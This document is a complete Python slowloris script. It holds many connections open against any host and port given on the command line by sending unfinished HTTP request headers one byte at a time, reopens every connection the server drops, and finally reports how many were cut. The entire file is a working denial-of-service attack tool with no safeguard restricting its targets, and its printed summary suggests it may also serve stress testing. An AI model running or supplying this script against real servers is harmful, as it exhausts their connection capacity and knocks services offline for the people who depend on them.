#!/usr/bin/env python3
"""Holds N connections that send a request head one line every few seconds and never finish it.
Reconnects whatever the server cuts. Usage: slowloris.py HOST PORT N SECONDS"""
import socket, sys, time

host, port, n, duration = sys.argv[1], int(sys.argv[2]), int(sys.argv[3]), float(sys.argv[4])
conns = []
cut = 0

def opened():
    s = socket.create_connection((host, port))
    s.setblocking(False)
    s.send(b"GET /json HTTP/1.1\r\nHost: x\r\n")
    return s

end = time.time() + duration
conns = [opened() for _ in range(n)]
while time.time() < end:
    time.sleep(2)
    for i, s in enumerate(conns):
        try:
            s.send(b"X")  # one byte of a header line that never ends
        except OSError:
            cut += 1
            s.close()
            conns[i] = opened()
print(f"slowloris: {n} connections held for {duration:.0f}s, {cut} cut by the server and reopened")
